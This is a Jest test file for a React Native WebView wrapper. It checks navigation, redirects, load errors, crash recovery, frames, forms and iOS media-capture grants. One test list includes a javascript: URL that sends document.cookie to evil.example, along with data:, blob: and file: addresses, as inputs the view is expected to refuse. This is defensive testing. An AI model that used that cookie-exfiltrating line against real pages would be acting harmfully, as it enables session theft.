// The web view binding as Android and iOS drive it: each test plays the native
// side's event sequences through the library's real wrapper (this file runs in
// both phone forms) and checks what the app hears and what the view loads.
import { act, render, screen } from '@testing-library/react-native';
import { Commands } from 'react-native-webview/lib/RNCWebViewNativeComponent';
import type { ReactTestInstance } from 'react-test-renderer';

import {
  changeAddressByScript,
  commitNextPage,
  followLink,
  followRedirects,
  frameNavigates,
  hiddenWebViews,
  iosMediaCaptureAnswer,
  lastLoadOf,
  loadErrors,
  loadFails,
  navigateTowards,
  openNewWindow,
  otherAppLink,
  phone,
  playAppLoads,
  pageReloads,
  postForm,
  recordNativeCommands,
  showNextPage,
  webProcessGone,
} from '../../testing/nativeWebView';
import { WebView } from './WebView';
import type { NavigationAnswer, WebViewController } from './types';

const site = 'https://www.quorvane.com/mobile-app';
const home = `${site}/`;
/**
 * A second host that the capture rule further down also accepts, so a test can leave the site and
 * still be on a page that may use the camera.
 */
const gateway = 'https://hooks.stripe.com/3d_secure';

recordNativeCommands();

/**
 * Renders the real adapter with handlers that only record. Starts, finishes, errors and stops
 * share one array, so a test can check their order across handlers. Navigation requests go to
 * their own array, since being asked about an address does not mean that it loads.
 */
function renderView(
  options: {
    /**
     * Left out, every request is answered with 'allow'.
     */
    answer?: (url: string) => NavigationAnswer;
    /**
     * Whether a rule is given at all matters, not just its answers: without one the view passes
     * 'prompt' to the native side, with one it begins at 'deny' and works the grant out from the
     * page.
     */
    mayCaptureMedia?: (url: string) => boolean;
  } = {},
) {
  const asked: string[] = [];
  const events: string[] = [];
  let controller: WebViewController | null = null;
  render(
    <WebView
      initialUrl={home}
      options={{ autoplayMedia: false, allowPassiveMixedContent: true }}
      onCreated={(created) => {
        controller = created;
      }}
      onNavigationRequest={(url) => {
        // Recorded before the answer is worked out, so a cancelled address is listed as well.
        asked.push(url);
        return options.answer?.(url) ?? 'allow';
      }}
      onPageStarted={(url) => events.push(`start ${url}`)}
      onPageFinished={(url) => events.push(`finish ${url}`)}
      onLoadError={(url, failure) => events.push(`error ${url} ${failure}`)}
      onLoadStopped={() => events.push('stopped')}
      mayCaptureMedia={options.mayCaptureMedia}
    />,
  );
  // Both lookups search the tree afresh at each call. After a renderer is lost on Android the view
  // is mounted under a new key, and an instance kept from before would be the unmounted one.
  const views = () => screen.UNSAFE_queryAllByType('RNCWebView' as never) as ReactTestInstance[];
  const view = () => screen.UNSAFE_getByType('RNCWebView' as never) as ReactTestInstance;
  return {
    view,
    views,
    asked,
    events,
    // The assertion holds because the adapter hands over its controller in a mount effect, which
    // has run by the time a test calls this.
    controller: () => controller!,
    current: () => controller!.getUrl(),
    /** A loading overlay would still be up: a start after the last finish. */
    spinnerLeft: () => {
      // With nothing ended yet the index is -1, and the slice below then covers the whole record.
      // For start A, finish A, start B the index is 1, the slice holds start B, and the spinner
      // counts as left.
      const lastFinish = events.findLastIndex(
        (event) => event.startsWith('finish') || event.startsWith('error') || event === 'stopped',
      );
      return events.slice(lastFinish + 1).some((event) => event.startsWith('start'));
    },
  };
}

/** The view with its first page shown and the records emptied. */
async function onFirstPage(options: Parameters<typeof renderView>[0] = {}) {
  const rendered = renderView(options);
  await playAppLoads(rendered.view());
  // Emptied in place: the handlers and the returned object hold these same arrays, and a new array
  // would be seen by neither.
  rendered.asked.length = 0;
  rendered.events.length = 0;
  return rendered;
}

beforeEach(() => {
  // On Android the adapter holds each finish behind a zero timeout, in case an error follows.
  // Under fake timers that finish reaches the app only when the timers are advanced, which keeps
  // the order under the tests' control.
  jest.useFakeTimers();
  // Clears recorded calls but keeps the mocks' implementations, so a check that a command was not
  // called sees only its own test.
  jest.clearAllMocks();
});
afterEach(() => {
  jest.useRealTimers();
});

describe(`pages as ${phone} reports them`, () => {
  it('the first page loads without asking the app, and is the current page once finished', async () => {
    const { view, asked, events, current } = renderView();
    expect(await current()).toBeNull();
    await playAppLoads(view());
    // On iOS the first address does reach the navigation handler, but the adapter starts with it
    // stored as its own load and lets it go without asking.
    expect(asked).toEqual([]);
    expect(events).toEqual([`start ${home}`, `finish ${home}`]);
    expect(await current()).toBe(home);
  });

  it('a link is asked about, starts and finishes', async () => {
    const { view, asked, events, current } = await onFirstPage();
    expect(await followLink(view(), `${site}/contact.php`)).toBe('go');
    expect(asked).toEqual([`${site}/contact.php`]);
    expect(events).toEqual([`start ${site}/contact.php`, `finish ${site}/contact.php`]);
    expect(await current()).toBe(`${site}/contact.php`);
  });

  it('a cancelled link loads nothing', async () => {
    // The cancel answer does not keep the first page from loading, because the app is never asked
    // about that one.
    const { view, events, current } = await onFirstPage({ answer: () => 'cancel' });
    expect(await followLink(view(), `${site}/contact.php`)).toBe('stop');
    expect(events).toEqual([]);
    expect(await current()).toBe(home);
  });

  it('a page that started but has not finished is not the current page', async () => {
    const { view, current, spinnerLeft } = await onFirstPage();
    navigateTowards(view(), `${site}/login-auto.php?e=a@x&k=K`);
    commitNextPage(view());
    // A start sets only the loading address. The current one is written on a finish, so it stays
    // at home here even though the next page has been committed.
    expect(await current()).toBe(home);
    expect(spinnerLeft()).toBe(true);
  });

  it('every hop of a server redirect is asked about; the page is current at its last address', async () => {
    const { view, asked, current, spinnerLeft } = await onFirstPage();
    // The chain ends at the address that was already current. On Android its finish must not be
    // taken for the repeated one that follows a fragment change, which is dropped; the start of
    // the new page clears the loaded flag that this check depends on.
    const hops = [`${site}/login`, `${site}/`];
    expect(await followRedirects(view(), `${site}/login-auto.php?e=a@x&k=K`, hops)).toEqual([
      'go',
      'go',
      'go',
    ]);
    expect(asked).toEqual([`${site}/login-auto.php?e=a@x&k=K`, ...hops]);
    expect(await current()).toBe(`${site}/`);
    expect(spinnerLeft()).toBe(false);
  });

  it('a redirect the app cancels leaves the page where it was, and ends the load', async () => {
    const { view, events, current, spinnerLeft } = await onFirstPage({
      answer: (url) => (url.includes('l-result') ? 'cancel' : 'allow'),
    });
    const answers = await followRedirects(view(), `${site}/login.php`, [`${site}/l-result?n=A`]);
    expect(answers).toEqual(['go', 'stop']);
    // Android's finish for the cancelled hop is no page shown; iOS sends
    // nothing after the cancel, so the load it started is ended.
    expect(events.filter((event) => event.startsWith('finish'))).toEqual([]);
    expect(await current()).toBe(home);
    expect(spinnerLeft()).toBe(false);
    // The cancelled address must not linger: on Android it is cleared by the finish it swallows or
    // by the next page's start, so a later page finishes as usual.
    await followLink(view(), `${site}/terms.php`);
    expect(await current()).toBe(`${site}/terms.php`);
  });

  it.each(['pushState', 'hash'] as const)(
    'a page changing its own address (%s) leaves no spinner and is current at its new address',
    async (how) => {
      const { view, events, current, spinnerLeft } = await onFirstPage();
      await changeAddressByScript(view(), `${site}/#rides`, how);
      expect(spinnerLeft()).toBe(false);
      // Exactly one finish is expected. Android reports the change as a start that is not loading,
      // which the adapter turns into a finish; a further native finish at that same address is
      // then dropped.
      expect(events.filter((event) => event.startsWith('finish'))).toEqual([
        `finish ${site}/#rides`,
      ]);
      expect(await current()).toBe(`${site}/#rides`);
    },
  );

  describe('a failed load', () => {
    // How the app tells each failure, as this platform's native side passes it
    // (the fake phone's table of both platforms' codes and texts).
    const told = {
      unknownHost: 'noAnswer',
      timedOut: 'noAnswer',
      offline: 'offline',
      untrustedCertificate: 'insecure',
      sslProtocol: 'insecure',
    } as const;
    const failures = Object.entries(told).map(([kind, failure]) => {
      const { code, description } = loadErrors[kind as keyof typeof told];
      return [code, description, failure] as const;
    });

    // On Android the text decides before the code does: -2 gives noAnswer or offline depending on
    // the message, and 3 is insecure through its "SSL error" prefix, while -11 is insecure
    // whatever the text. On iOS only the code counts, so -1202 is insecure because it lies between
    // -1200 and -1206.
    it.each(failures)(
      'is no finished page, and is told as what went wrong (%p %s)',
      async (code, description, failure) => {
        const { view, events, current } = await onFirstPage();
        expect(await loadFails(view(), `${site}/contact.php`, { code, description })).toBe('go');
        // Android sends a finish ahead of the error. The adapter is still holding it when the
        // error for the same address arrives, and drops it.
        expect(events.filter((event) => event.startsWith('finish'))).toEqual([]);
        // On iOS the native error names the address the view went back to, so the address told
        // here comes from the start that preceded it.
        expect(events.at(-1)).toBe(`error ${site}/contact.php ${failure}`);
        expect(await current()).toBe(home);
      },
    );

    it('the next page that loads is finished and current again', async () => {
      const { view, current } = await onFirstPage();
      await loadFails(view(), `${site}/contact.php`);
      await followLink(view(), `${site}/terms.php`);
      expect(await current()).toBe(`${site}/terms.php`);
    });
  });
});

describe(`the app's own loads on ${phone}`, () => {
  it('are not put to the app again', async () => {
    const { view, asked, controller, current } = await onFirstPage();
    // Wrapped in act because on iOS the load is a state change, a new source for the view; on
    // Android it is a native command.
    act(() => controller().loadUrl(`${site}/make-payment.php`));
    expect(await playAppLoads(view())).toEqual([`${site}/make-payment.php`]);
    expect(asked).toEqual([]);
    expect(await current()).toBe(`${site}/make-payment.php`);
  });

  it('but the redirects they meet are', async () => {
    const { view, asked, controller } = await onFirstPage();
    act(() => controller().loadUrl(`${site}/make-payment.php`));
    await playAppLoads(view());
    // The exemption for the app's own load is used up by one request or by the next start, so
    // these later addresses are all put to the app.
    await followRedirects(view(), `${site}/pay`, [gateway]);
    expect(asked).toEqual([`${site}/pay`, gateway]);
  });

  // The two cases take different paths on iOS. Home is the current page again, so it is reloaded
  // by command. For the contact page the last source still has that address, so the view gets it
  // with the method GET added, which makes it a different source. Android uses its load command
  // for both.
  it.each([
    ['the address shown', home],
    ['the last address it was sent to, after the page moved on', `${site}/contact.php`],
  ])('load %s again, without a script in the page', async (_case, again) => {
    const { view, controller, current, events } = await onFirstPage();
    act(() => controller().loadUrl(`${site}/contact.php`));
    await playAppLoads(view());
    if (again === home) await followLink(view(), home);
    else await followLink(view(), `${site}/terms.php`);
    events.length = 0;
    act(() => controller().loadUrl(again));
    expect(await playAppLoads(view())).toEqual([again]);
    expect(events).toEqual([`start ${again}`, `finish ${again}`]);
    expect(lastLoadOf(view())).toBe(again);
    expect(await current()).toBe(again);
    expect(jest.spyOn(Commands, 'injectJavaScript')).not.toHaveBeenCalled();
  });

  it("are recognised in WebKit's reading of them, characters the site writes raw escaped", async () => {
    const { view, asked, controller, current } = await onFirstPage();
    // The apostrophe, space and angle brackets are left raw on purpose: a browser's reading turns
    // them into %27, %20, %3C and %3E. Compared character by character, the iOS request would not
    // match the stored load and would be put to the app.
    const autoLogin = `${site}/login-auto.php?e=o'neil <ann>@stripe.com&k=K&dk=D&dt=${phone}`;
    act(() => controller().loadUrl(autoLogin));
    await playAppLoads(view());
    expect(asked).toEqual([]);
    // The current address is kept as the native side reported it, so it is the escaped form on iOS
    // and the string as given on Android.
    expect(await current()).toBe(phone === 'ios' ? new URL(autoLogin).href : autoLogin);
  });

  it('after an offline start, loading the first address again shows it', async () => {
    const { view, controller, current } = renderView();
    await playAppLoads(view(), { fails: { code: -2, description: 'offline' } });
    expect(await current()).toBeNull();
    // No page has finished, so iOS does not take the reload path. The initial source has this same
    // address and no method, so the retry goes out as a new source with GET.
    act(() => controller().loadUrl(home));
    expect(await playAppLoads(view())).toEqual([home]);
    expect(await current()).toBe(home);
  });
});

describe(`device access on ${phone}`, () => {
  it("the view never answers a page's request for the location", () => {
    const { view } = renderView();
    expect(view().props.geolocationEnabled).toBe(false);
  });
});

describe(`a web process that ends on ${phone}`, () => {
  it('loads the page shown again, in a view that can show it', async () => {
    const { view, views, events, current } = await onFirstPage();
    await followLink(view(), `${site}/contact.php`);
    events.length = 0;
    await webProcessGone(view());
    // The Android replacement takes the old view's place rather than being mounted beside it.
    expect(views()).toHaveLength(1);
    expect(lastLoadOf(view())).toBe(`${site}/contact.php`);
    expect(await playAppLoads(view())).toEqual([`${site}/contact.php`]);
    expect(events).toEqual([`start ${site}/contact.php`, `finish ${site}/contact.php`]);
    expect(await current()).toBe(`${site}/contact.php`);
  });

  it('while a page is on its way, loads that page', async () => {
    const { view, current } = await onFirstPage();
    navigateTowards(view(), `${site}/rides.php`);
    commitNextPage(view());
    await webProcessGone(view());
    // Recovery prefers the address that is loading, then the current one, then the initial one:
    // here the rides page wins over home, which is still current.
    expect(lastLoadOf(view())).toBe(`${site}/rides.php`);
    await playAppLoads(view());
    expect(await current()).toBe(`${site}/rides.php`);
  });

  it('on Android, the dead view is replaced: the app goes on loading into the new one', async () => {
    // iOS reloads into the same view, so there is nothing to compare there and the test ends at
    // once.
    if (phone !== 'android') return;
    const { view, controller, current } = await onFirstPage();
    const dead = view();
    await webProcessGone(dead);
    expect(view()).not.toBe(dead);
    await playAppLoads(view());
    // The controller is the one handed over at the start. It looks up the native view at each
    // call, and the new view has put itself in that place on mounting.
    act(() => controller().loadUrl(`${site}/terms.php`));
    expect(await playAppLoads(view())).toEqual([`${site}/terms.php`]);
    expect(await current()).toBe(`${site}/terms.php`);
  });
});

describe(`links for other windows and apps on ${phone}`, () => {
  it('a target=_blank link or window.open is asked about and shown in this view', async () => {
    const { view, asked, current } = await onFirstPage();
    await openNewWindow(view(), `${site}/help.php`);
    expect(asked).toEqual([`${site}/help.php`]);
    await playAppLoads(view());
    expect(asked).toEqual([`${site}/help.php`]);
    expect(await current()).toBe(`${site}/help.php`);
    expect(hiddenWebViews()).toBe(0);
  });

  it.each([
    'javascript:fetch("https://evil.example/?"+document.cookie)',
    'JavaScript:alert(1)',
    'data:text/html,<form action=https://evil.example>',
    'file:///data/data/com.quorvane/files/x.html',
    'blob:https://evil.example/5d2a',
    'about:blank',
  ])('a new window for %s is put to the app but never loaded by it', async (url) => {
    const log = jest.spyOn(console, 'log').mockImplementation(() => {});
    const { view, asked } = await onFirstPage({ answer: () => 'allow' });
    await openNewWindow(view(), url);
    expect(lastLoadOf(view())).toBe(home);
    // Android runs a javascript: address in the page's own frame, unasked.
    expect(asked).toEqual(phone === 'android' && /^javascript:/i.test(url) ? [] : [url]);
    log.mockRestore();
  });

  it('one the app cancels opens nothing', async () => {
    const { view } = await onFirstPage({ answer: () => 'cancel' });
    await openNewWindow(view(), `${site}/help.php`);
    expect(lastLoadOf(view())).toBe(home);
  });

  it('a tel: link reaches the app (not the library) and is dropped when cancelled', async () => {
    const { view, asked } = await onFirstPage({
      answer: (url) => (url.startsWith('tel:') ? 'cancel' : 'allow'),
    });
    expect(otherAppLink(view(), 'tel:+441234567')).toBe('stop');
    expect(asked).toEqual(['tel:+441234567']);
  });
});

// What the library leaves out on Android is kept visible here: a library
// upgrade that changes it turns these red.
describe(`frames and posted forms on ${phone}`, () => {
  it("a frame's web page loads as the page wants, unasked", async () => {
    // iOS marks frames; Android never asks about a frame's http(s) load.
    const { view, asked, events } = await onFirstPage({ answer: () => 'cancel' });
    // The app would answer cancel, so 'go' shows that its answer played no part.
    expect(await frameNavigates(view(), 'https://js.stripe.com/v3/card-frame')).toBe('go');
    expect(asked).toEqual([]);
    expect(events).toEqual([]);
  });

  it("a frame heading for another app's scheme", async () => {
    const { view, asked } = await onFirstPage({ answer: () => 'cancel' });
    const answer = await frameNavigates(view(), 'tel:+441234567');
    if (phone === 'ios') {
      // The adapter lets a marked frame go before it looks at the scheme.
      expect(answer).toBe('go');
      expect(asked).toEqual([]);
    } else {
      // Android asks without a frame flag: the app's answer holds for the frame.
      expect(answer).toBe('stop');
      expect(asked).toEqual(['tel:+441234567']);
    }
  });

  it('a posted form', async () => {
    const { view, asked, current } = await onFirstPage({ answer: () => 'cancel' });
    const answer = await postForm(view(), `${site}/l-result.php`);
    if (phone === 'ios') {
      expect(answer).toBe('stop');
      expect(asked).toEqual([`${site}/l-result.php`]);
      expect(await current()).toBe(home);
    } else {
      // Android never asks about a POST: it loads whatever the rules say.
      expect(asked).toEqual([]);
      expect(await current()).toBe(`${site}/l-result.php`);
    }
  });
});

/**
 * On Android these suites are reported as skipped instead of being left out of the results.
 */
const onIos = phone === 'ios' ? describe : describe.skip;

onIos('pull to refresh on iOS', () => {
  it('is on, and the page shown reloading is not put to the app', async () => {
    const { view, asked, events, current } = await onFirstPage({ answer: () => 'cancel' });
    expect(view().props.pullToRefreshEnabled).toBe(true);
    // With an app that cancels everything, 'go' can come only from the reload branch, which needs
    // both the reload type and the address of the current page.
    expect(await pageReloads(view())).toBe('go');
    expect(asked).toEqual([]);
    expect(events).toEqual([`start ${home}`, `finish ${home}`]);
    expect(await current()).toBe(home);
  });
});

onIos('camera and microphone on iOS', () => {
  // The slash after each host ends the match there: a longer host name that merely begins the same
  // way is not accepted.
  const rule = (url: string) =>
    url.startsWith('https://www.quorvane.com/') || url.startsWith('https://hooks.stripe.com/');

  it('without a rule of the app, the platform asks the user', async () => {
    const { view } = await onFirstPage();
    expect(iosMediaCaptureAnswer(view())).toBe('prompt');
  });

  it.each([
    ['the site', home],
    ['a gateway', gateway],
  ])("%s's page, once shown, is granted", async (_case, url) => {
    const { view } = await onFirstPage({ mayCaptureMedia: rule });
    // Home is already on screen from the setup, so only the gateway has to be visited.
    if (url !== home) await followLink(view(), url);
    expect(iosMediaCaptureAnswer(view())).toBe('grant');
  });

  it('a page of another host is refused, also while it is on its way in', async () => {
    const { view } = await onFirstPage({ mayCaptureMedia: rule });
    navigateTowards(view(), 'https://tracker.example/page');
    commitNextPage(view());
    // Letting the navigation go marks the view as leaving, which refuses at once although the page
    // last finished may capture. After the finish that mark is gone, and the refusal rests on the
    // new page itself.
    expect(iosMediaCaptureAnswer(view())).toBe('deny');
    await showNextPage(view());
    expect(iosMediaCaptureAnswer(view())).toBe('deny');
  });

  it("a page of another host heading for the site's is refused until the site's page is there", async () => {
    const { view } = await onFirstPage({ mayCaptureMedia: rule });
    await followLink(view(), 'https://tracker.example/page');
    navigateTowards(view(), `${site}/confirmation.php`);
    // Let go, but the other host's page is still the one on screen.
    expect(iosMediaCaptureAnswer(view())).toBe('deny');
    await showNextPage(view());
    expect(iosMediaCaptureAnswer(view())).toBe('grant');
  });

  it('a frame of another host inside a gateway page: the page is refused for as long as it is shown', async () => {
    const { view } = await onFirstPage({ mayCaptureMedia: rule });
    await followLink(view(), gateway);
    await frameNavigates(view(), 'https://ads.example/banner');
    expect(iosMediaCaptureAnswer(view())).toBe('deny');
    // The start of the next page resets what was noted about frames for it, and its finish puts
    // that clean note in place of the old page's, so the grant returns.
    await followLink(view(), `${gateway}/done`);
    expect(iosMediaCaptureAnswer(view())).toBe('grant');
  });

  it('a frame of another host that the next page brings in before it finishes counts for that page', async () => {
    const { view } = await onFirstPage({ mayCaptureMedia: rule });
    navigateTowards(view(), gateway);
    commitNextPage(view());
    // Seen while a load is pending, the frame is noted both for the page on screen and for the one
    // coming in. The finish carries the second note over, so the gateway is refused although the
    // rule accepts its address.
    await frameNavigates(view(), 'https://ads.example/banner');
    await showNextPage(view());
    expect(iosMediaCaptureAnswer(view())).toBe('deny');
  });

  it("frames of the site's own or a gateway's origin do not", async () => {
    const { view } = await onFirstPage({ mayCaptureMedia: rule });
    await followLink(view(), gateway);
    await frameNavigates(view(), 'https://hooks.stripe.com/frame');
    // The rule would not accept this address, but a blank frame takes its origin from the page
    // that made it, so the adapter does not count it as foreign.
    await frameNavigates(view(), 'about:blank');
    expect(iosMediaCaptureAnswer(view())).toBe('grant');
  });
});
